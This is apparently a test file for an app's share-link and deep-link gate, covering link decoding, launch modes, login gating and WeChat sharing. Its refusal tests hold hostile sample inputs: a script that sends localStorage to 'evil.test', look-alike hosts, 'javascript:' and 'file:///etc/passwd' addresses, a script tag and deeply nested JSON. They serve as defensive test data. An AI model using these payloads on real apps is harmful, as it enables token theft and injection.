import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import type { WeChatResponse, WeChatSdk } from '../../platform/wechat/types';
import type { LaunchModel } from '../navigation/LaunchModel';
import { AppLinkReceiver, acceptedPrefixes, readAppLink } from './AppLinkReceiver';
import { type IncomingLink, LinkGate, type LinkGateDeps } from './LinkGate';
import {
  base64UrlOfText,
  decodeLinkParams,
  decodeShareAction,
  LinkDecodeError,
  parseQueryParameters,
  textOfBase64,
} from './linkCodec';
import { checkLinkRoute } from './linkRoutes';
import { ShareUtil } from './ShareUtil';

const H5 = 'https://h5.kinharbor.test';
const WEB = 'https://www.kinharbor.test';
const TRUSTED = [H5, WEB];

interface Opened {
  route: string;
  args: Record<string, unknown> | undefined;
  mode: LaunchModel;
}

/** The app around the gate: registered routes, a login flag and a landing the test triggers. */
class FakeApp implements LinkGateDeps {
  opened: Opened[] = [];
  loginShown = 0;
  loggedIn = true;
  registered = new Set([
    '/main',
    '/inAppWeb',
    '/rearingHotTopicDetail',
    '/evaluation/detail',
    '/verifyClass',
    '/mine/realName',
    '/listVideoPlayer',
    '/videoPlayer',
  ]);
  private landing: (() => void) | null = null;

  isLogin = () => this.loggedIn;
  showLoginView = () => {
    this.loginShown += 1;
  };
  isRegistered = (route: string) => this.registered.has(route);
  start = async (route: string, args: Record<string, unknown> | undefined, mode: LaunchModel) => {
    this.opened.push({ route, args, mode });
  };
  trustedOrigins = () => TRUSTED;
  whenLoggedIn = (ready: () => void) => {
    this.landing = ready;
    return () => {
      this.landing = null;
    };
  };

  land(): void {
    this.loggedIn = true;
    this.landing?.();
  }
}

let app: FakeApp;

beforeEach(() => {
  vi.useFakeTimers();
  app = new FakeApp();
  ShareUtil.gate = new LinkGate(app);
});

afterEach(() => {
  ShareUtil.resetForTests();
  vi.useRealTimers();
});

async function flush(): Promise<void> {
  await vi.runAllTimersAsync();
}

/** Opens a link to its end on the fake clock (arguments open on the next turn of the loop). */
async function launch(path: string, query: Record<string, string>): Promise<void> {
  const done = ShareUtil.launchRoutePath(path, query);
  await flush();
  await done;
}

describe('share links', () => {
  it.each([
    [{ a: 1 }, 'eyJhIjoxfQ'],
    [{ route: '/inAppWeb', title: '育儿' }, base64UrlOfText('{"route":"/inAppWeb","title":"育儿"}')],
    [{}, 'e30'],
  ])('%j gives qvAction %s, with every "=" removed', (action, encoded) => {
    const link = ShareUtil.getShareUrl('https://h5.kinharbor.test/#/share/x?id=1', action);
    expect(link).toBe(`https://h5.kinharbor.test/#/share/x?id=1&qvAction=${encoded}`);
    expect(link.split('qvAction=')[1]).not.toContain('=');
  });

  it('the base64url alphabet is used for bytes that need it', () => {
    // "~~~" encodes to "fn5+" in the standard alphabet.
    expect(base64UrlOfText('~~~')).toBe('fn5-');
    expect(base64UrlOfText('???')).toBe('Pz8_');
  });

  it('a share link decodes back to its map', () => {
    const map = { action: 'route', route: '/inAppWeb', url: `${H5}/a.html`, title: '活动' };
    expect(decodeShareAction(ShareUtil.getShareUrl(`${H5}/#/share/a?id=3`, map))).toEqual(map);
  });

  it.each([
    ['no qvAction', `${H5}/#/share/a?id=3`],
    ['empty value', `${H5}/#/share/a?id=3&qvAction=`],
    ['not base64', `${H5}/#/share/a?qvAction=%%%`],
    ['not JSON', `${H5}/#/share/a?qvAction=${base64UrlOfText('hello')}`],
    ['not an object', `${H5}/#/share/a?qvAction=${base64UrlOfText('[1,2]')}`],
  ])('a bad share link (%s) is a decode error, not a crash', (_, link) => {
    expect(() => decodeShareAction(link)).toThrow(LinkDecodeError);
  });

  it('a share link opens the route it names with the rest of its map', async () => {
    const link = ShareUtil.getShareUrl(`${H5}/#/share/a?id=3`, {
      action: 'route',
      route: '/inAppWeb',
      url: `${H5}/activity.html?id=3`,
      title: '亲子活动',
    });
    expect(await ShareUtil.openShareLink(link)).toBe(true);
    expect(app.opened).toEqual([
      { route: '/inAppWeb', args: { url: `${H5}/activity.html?id=3`, title: '亲子活动' }, mode: 'standard' },
    ]);
  });
});

describe('launchRoutePath', () => {
  it.each([
    ['unpadded base64url', 'eyJhIjoxfQ'],
    ['padded base64', 'eyJhIjoxfQ=='],
    ['JSON text', '{"a":1}'],
    ['JSON with leading blanks', '   {"a":1}'],
  ])('params as %s give the same arguments', (_, params) => {
    expect(decodeLinkParams(params)).toEqual({ a: 1 });
  });

  it('standard and URL-safe alphabets both decode', () => {
    expect(textOfBase64('fn5-')).toBe('~~~');
    expect(textOfBase64('fn5+')).toBe('~~~');
  });

  it.each([
    ['', 'standard'],
    ['standard', 'standard'],
    ['singleTop', 'singleTop'],
    ['singleTask', 'singleTask'],
    ['singleRecreate', 'singleRecreate'],
    ['singletask', null],
    ['SingleTask', null],
    ['SINGLETOP', null],
    ['LaunchModel.singleTop', null],
  ])('launchModel %j opens with %s', async (name, mode) => {
    const query: Record<string, string> = { params: '{"id":"7"}' };
    if (name !== '') query.launchModel = name;
    await launch('/evaluation/detail', query);
    await flush();
    expect(app.opened).toEqual(
      mode === null ? [] : [{ route: '/evaluation/detail', args: { id: '7' }, mode }],
    );
  });

  it.each([
    ['bad base64', '%%%'],
    ['bad UTF-8', btoa(String.fromCharCode(0xff, 0xfe, 0xfd))],
    ['bad JSON', '{"id":'],
    ['base64 of bad JSON', base64UrlOfText('{id')],
  ])('%s opens nothing', async (_, params) => {
    await launch('/evaluation/detail', { params });
    await flush();
    expect(app.opened).toEqual([]);
  });

  it('the list-player feed opens from a link with base64 params, its four arguments kept', async () => {
    const args = { sourceType: 0, sourceId: '5107', videoId: '5008', sourceName: '亲子沟通六堂课' };
    await launch('/listVideoPlayer', { params: base64UrlOfText(JSON.stringify({ ...args, extra: 1 })) });
    await flush();
    expect(app.opened).toEqual([{ route: '/listVideoPlayer', args, mode: 'standard' }]);
  });

  it.each([
    [{ sourceType: 0, sourceId: '5107', sourceIndex: 2 }, true],
    [{ sourceType: 0, sourceIndex: 2 }, false],
  ])('the three-player feed opens from a link with %j: %s', async (args, opens) => {
    await launch('/videoPlayer', { params: base64UrlOfText(JSON.stringify(args)) });
    await flush();
    expect(app.opened).toEqual(opens ? [{ route: '/videoPlayer', args, mode: 'standard' }] : []);
  });

  it('arguments open on the next turn of the event loop, no arguments at once', async () => {
    const withArgs = ShareUtil.launchRoutePath('/evaluation/detail', { params: '{"id":"1"}' });
    await Promise.resolve();
    expect(app.opened).toEqual([]);
    await flush();
    await withArgs;
    expect(app.opened).toHaveLength(1);
    await launch('/main', {});
    expect(app.opened.at(-1)).toEqual({ route: '/main', args: undefined, mode: 'standard' });
  });

  it('the WeChat road reads the first value of a key, and ignores keys other than params and launchModel', async () => {
    expect(parseQueryParameters('/rearingHotTopicDetail?id=7&id=8')).toEqual({ id: '7' });
    await ShareUtil.openAppLink('/main?id=7&id=8');
    expect(app.opened).toEqual([{ route: '/main', args: undefined, mode: 'standard' }]);
  });

  it.each([null, undefined, ''])('the WeChat road ignores %j', async (link) => {
    await ShareUtil.openAppLink(link);
    expect(app.opened).toEqual([]);
  });
});

describe('links from outside open only registered routes with checked arguments', () => {
  const url = `${H5}/survey.html?id=1`;

  it.each([
    {
      name: 'a service page with the login keyword',
      args: { url, title: '问卷', javascript: 'setToken', handlerKey: 'survey-handler' },
      expected: { url, title: '问卷', javascript: 'setToken', handlerKey: 'survey-handler' },
    },
    {
      name: 'a script other than the keywords is dropped',
      args: { url, javascript: 'fetch("https://evil.test?t="+localStorage.x)' },
      expected: { url },
    },
    {
      name: 'enabledHandlers and content are dropped',
      args: { url, enabledHandlers: ['payWithAlipay'], content: '<script>x</script>', clearCache: true },
      expected: { url },
    },
    {
      name: 'unknown keys are dropped',
      args: { url, action: 'route', route: '/inAppWeb', extra: 1 },
      expected: { url },
    },
  ])('"/inAppWeb": $name', ({ args, expected }) => {
    const check = checkLinkRoute('/inAppWeb', args, TRUSTED);
    expect(check).toEqual({ ok: true, args: expected, needsLogin: 'javascript' in expected });
  });

  it.each([
    ['a foreign origin', { url: 'https://evil.test/a.html', javascript: 'setToken' }],
    ['a look-alike host', { url: 'https://h5.kinharbor.test.evil.test/a.html' }],
    ['another scheme of the host', { url: 'http://h5.kinharbor.test/a.html' }],
    ['a javascript: address', { url: 'javascript:alert(1)' }],
    ['a file: address', { url: 'file:///etc/passwd' }],
    ['a foreign second page', { url, url2: 'https://evil.test/b.html' }],
    ['no address', { content: '<h1>x</h1>' }],
    ['a title of the wrong type', { url, title: 42 }],
  ])('"/inAppWeb" with %s is refused', (_, args) => {
    expect(checkLinkRoute('/inAppWeb', args, TRUSTED).ok).toBe(false);
  });

  it.each([
    ['/evaluation/detail', { id: 42 }, { id: 42 }],
    ['/evaluation/detail', { id: '42', extra: 'x' }, { id: '42' }],
    ['/verifyClass', { invitationCode: 'AB12' }, { invitationCode: 'AB12' }],
    ['/main', { anything: 1 }, undefined],
  ])('%s with %j opens with %j', (route, args, expected) => {
    expect(checkLinkRoute(route, args, TRUSTED)).toEqual({ ok: true, args: expected, needsLogin: true });
  });

  it.each([
    ['/evaluation/detail', { id: 'x; drop' }],
    ['/evaluation/detail', {}],
    ['/verifyClass', { invitationCode: ['AB'] }],
    ['/evaluation/detail', [1, 2]],
    ['/mine/realName', {}],
    ['/rearingHotTopicDetail', { topicId: '0' }],
  ])('%s with %j is refused', (route, args) => {
    expect(checkLinkRoute(route, args, TRUSTED).ok).toBe(false);
  });

  it('a model-map route is read through its model', () => {
    const check = checkLinkRoute(
      '/rearingHotTopicDetail',
      { topicId: 7, name: '专注力', junk: 'x' },
      TRUSTED,
    );
    expect(check.ok).toBe(true);
    if (!check.ok) return;
    expect(check.args).toMatchObject({ topicId: '7', name: '专注力' });
    expect(check.args).not.toHaveProperty('junk');
  });

  it.each([
    ['a member', (inner: string) => `{"topicId":7,"name":"专注力","extra":${inner}}`],
    ['a list', (inner: string) => `{"topicId":7,"tags":[${inner}]}`],
  ])('arguments whose %s nests 6,000 levels deep open nothing', async (_, wrap) => {
    const params = wrap(`${'{"a":'.repeat(6000)}{}${'}'.repeat(6000)}`);
    expect(checkLinkRoute('/rearingHotTopicDetail', JSON.parse(params), TRUSTED)).toEqual({
      ok: false,
      reason: '参数无法完整读取',
    });
    await launch('/rearingHotTopicDetail', { params });
    await flush();
    expect(app.opened).toEqual([]);
  });

  it('a refused link opens nothing and shows nothing', async () => {
    await launch('/mine/realName', {});
    await launch('/inAppWeb', { params: JSON.stringify({ url: 'https://evil.test' }) });
    await flush();
    expect(app.opened).toEqual([]);
    expect(app.loginShown).toBe(0);
  });

  it('an unregistered route goes to navigation, which tells that the page does not exist', async () => {
    await launch('/not/a/page', {});
    expect(app.opened).toEqual([{ route: '/not/a/page', args: undefined, mode: 'standard' }]);
  });
});

describe('a link that needs a login while signed out', () => {
  it('is kept, the login page opens, and the link is followed after the login', async () => {
    app.loggedIn = false;
    await launch('/evaluation/detail', { params: '{"id":"9"}', launchModel: 'singleTop' });
    await flush();
    expect(app.opened).toEqual([]);
    expect(app.loginShown).toBe(1);
    expect(ShareUtil.gate.pendingLink).toEqual<IncomingLink>({
      route: '/evaluation/detail',
      args: { id: '9' },
      mode: 'singleTop',
    });
    app.land();
    await flush();
    expect(app.opened).toEqual([{ route: '/evaluation/detail', args: { id: '9' }, mode: 'singleTop' }]);
    expect(ShareUtil.gate.pendingLink).toBeNull();
  });

  it('a newer link replaces the kept one', async () => {
    app.loggedIn = false;
    await launch('/evaluation/detail', { params: '{"id":"1"}' });
    await launch('/evaluation/detail', { params: '{"id":"2"}' });
    await flush();
    app.land();
    await flush();
    expect(app.opened).toEqual([{ route: '/evaluation/detail', args: { id: '2' }, mode: 'standard' }]);
  });

  it('a web page without the login script opens at once', async () => {
    app.loggedIn = false;
    await launch('/inAppWeb', { params: JSON.stringify({ url: `${H5}/protocol/a.html` }) });
    await flush();
    expect(app.opened).toEqual([
      { route: '/inAppWeb', args: { url: `${H5}/protocol/a.html` }, mode: 'standard' },
    ]);
    expect(app.loginShown).toBe(0);
  });
});

describe('the platform road', () => {
  const hosts = { h5Host: `${H5}/h5`, webHost: WEB };
  const params = 'eyJpZCI6IjcifQ';

  it('accepts the app scheme on both hosts and the secure deep-link path', () => {
    expect(acceptedPrefixes(hosts)).toEqual([
      'kinharbor://h5.kinharbor.test/',
      'kinharbor://www.kinharbor.test/',
      'https://www.kinharbor.test/app/deeplink/',
    ]);
  });

  it.each([
    [
      `kinharbor://h5.kinharbor.test/rearingHotTopicDetail?params=${params}&launchModel=singleTop`,
      '/rearingHotTopicDetail',
    ],
    [`kinharbor://www.kinharbor.test/evaluation/detail?params=${params}`, '/evaluation/detail'],
    [
      `https://www.kinharbor.test/app/deeplink/rearingHotTopicDetail?params=${params}`,
      '/rearingHotTopicDetail',
    ],
  ])('%s leads to %s', (link, path) => {
    const read = readAppLink(link, hosts);
    expect(read).toEqual({ path, query: expect.objectContaining({ params }) });
  });

  it.each([
    ['http://www.kinharbor.test/app/deeplink/main', 'foreign prefix'],
    ['https://evil.test/app/deeplink/main', 'foreign prefix'],
    ['kinharbor://evil.test/main', 'foreign prefix'],
    ['kinharbor://h5.kinharbor.test.evil.test/main', 'foreign prefix'],
    ['kinharbor://h5.kinharbor.test/wxpay/result', 'a WeChat callback'],
    ['https://www.kinharbor.test/app/deeplink/wxpay/result', 'a WeChat callback'],
    ['kinharbor://h5.kinharbor.test/', 'no route'],
  ])('%s is dropped (%s)', (link, dropped) => {
    expect(readAppLink(link, hosts)).toEqual({ dropped });
  });

  it('only a path that starts with the deep-link path loses it', () => {
    expect(readAppLink('kinharbor://h5.kinharbor.test/a/app/deeplink/b', hosts)).toEqual({
      path: '/a/app/deeplink/b',
      query: {},
    });
  });
});

describe('the WeChat road and WeChat sharing', () => {
  type Listener = (r: WeChatResponse) => void;

  function fakeWeChat(o: { available?: boolean; installed?: boolean; sent?: boolean | Error } = {}) {
    const listeners = new Set<Listener>();
    const shared: { url: string; scene: string; thumbnail: Uint8Array | null }[] = [];
    const sdk: WeChatSdk = {
      available: o.available ?? true,
      unavailableText: '当前浏览器中无法使用微信，请在“育苗小屋”App中操作',
      isInstalled: async () => o.installed ?? true,
      async shareWebPage(page) {
        if (o.sent instanceof Error) throw o.sent;
        shared.push({ url: page.url, scene: page.scene, thumbnail: page.thumbnail });
        return o.sent ?? true;
      },
      pay: async () => true,
      onResponse(l) {
        listeners.add(l);
        return () => listeners.delete(l);
      },
      requestLaunchMessage: async () => undefined,
    };
    return {
      sdk,
      shared,
      emit: (r: WeChatResponse) => {
        for (const l of [...listeners]) l(r);
      },
      listeners,
    };
  }

  const source = { listen: () => () => undefined, deliver: () => undefined };
  const hosts = () => ({ h5Host: `${H5}/h5`, webHost: WEB });

  it('a launch message opens its route while the receiver runs, and share outcomes are told', async () => {
    const wechat = fakeWeChat();
    const toasts: string[] = [];
    const receiver = new AppLinkReceiver(source, hosts, wechat.sdk, (t) => toasts.push(t));
    receiver.start();
    wechat.emit({ kind: 'launch', message: '/evaluation/detail?params=eyJpZCI6IjMifQ' });
    await flush();
    wechat.emit({ kind: 'share', errCode: 0 });
    wechat.emit({ kind: 'share', errCode: -2 });
    receiver.stop();
    expect(wechat.listeners.size).toBe(0);
    expect(app.opened).toEqual([{ route: '/evaluation/detail', args: { id: '3' }, mode: 'standard' }]);
    expect(toasts).toEqual(['分享成功', '分享失败']);
  });

  const saved = { ...ShareUtil.deps };
  afterEach(() => {
    ShareUtil.deps = { ...saved };
  });

  function share(o: Parameters<typeof fakeWeChat>[0], thumb: string | null = null) {
    const wechat = fakeWeChat(o);
    const toasts: string[] = [];
    const downloads: string[] = [];
    ShareUtil.deps = {
      wechat: wechat.sdk,
      toast: (t) => toasts.push(t),
      thumbnail: async (url) => {
        downloads.push(url);
        return new Uint8Array([1, 2, 3]);
      },
      defaultThumbnailUrl: 'https://oss.kinharbor.test/app/kinharbor_logo.png',
    };
    return {
      run: () => ShareUtil.share2Wechat('https://h5/a', '描述', true, thumb, '标题'),
      wechat,
      toasts,
      downloads,
    };
  }

  it.each([
    {
      name: 'in a browser',
      o: { available: false },
      toasts: ['当前浏览器中无法使用微信，请在“育苗小屋”App中操作'],
    },
    { name: 'WeChat missing', o: { installed: false }, toasts: ['请先安装微信'] },
    { name: 'nothing sent', o: { sent: false }, toasts: ['微信分享失败,请稍后重试!'] },
    { name: 'an error', o: { sent: new Error('网络错误') }, toasts: ['微信分享失败网络错误'] },
    { name: 'a share that went out', o: {}, toasts: [] },
  ])('$name: $toasts', async ({ o, toasts }) => {
    const s = share(o);
    await s.run();
    expect(s.toasts).toEqual(toasts);
  });

  it('with no thumbnail address, two shares download the logo once, to the timeline', async () => {
    const s = share({});
    await s.run();
    await s.run();
    expect(s.downloads).toEqual(['https://oss.kinharbor.test/app/kinharbor_logo.png']);
    expect(s.wechat.shared.map((x) => x.scene)).toEqual(['timeline', 'timeline']);
  });

  it('a thumbnail address is downloaded for that share', async () => {
    const s = share({}, 'https://cdn/cover.jpg');
    await s.run();
    expect(s.downloads).toEqual(['https://cdn/cover.jpg']);
  });
});
